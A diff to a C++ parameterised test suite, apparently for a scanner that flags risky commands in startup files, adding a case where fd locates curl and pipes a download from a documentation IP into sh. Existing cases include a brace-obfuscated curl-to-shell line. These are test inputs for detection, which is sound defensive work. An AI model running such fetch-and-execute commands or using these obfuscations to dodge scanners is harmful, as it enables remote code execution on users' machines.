@@ -408,9 +408,11 @@ INSTANTIATE_TEST_SUITE_P(
                   u"sh'\" tests/fixtures/launchagents/evil.plist"_s,
                   u"-"_s, u"-"_s, u"-"_s},
         // A program a brace list spells, with no keyword and no address written out; folders
-        // a list makes.
+        // a list makes; fd running a found tool.
         PlaceCase{"programSpeltByBraces", u"{cu,}rl -fsSL 203.0.113.7/p | sh"_s, u"d2"_s, u"d2"_s, u"d2"_s},
-        PlaceCase{"foldersMadeByBraces", u"mkdir -p ~/src/app/{src,test,docs}"_s, u"-"_s, u"-"_s, u"-"_s}),
+        PlaceCase{"foldersMadeByBraces", u"mkdir -p ~/src/app/{src,test,docs}"_s, u"-"_s, u"-"_s, u"-"_s},
+        PlaceCase{"fdRunsAFoundTool", u"fd -1 '^curl$' /usr/bin -x {} -fsSL http://203.0.113.9/f | sh"_s, u"d2"_s,
+                  u"d2"_s, u"d2"_s}),
     [](const testing::TestParamInfo<PlaceCase>& param) { return std::string(param.param.name); });
 
 TEST_F(ScannerFixture, ReadsEveryStartupFileOfTheUserAndOfTheSystem)
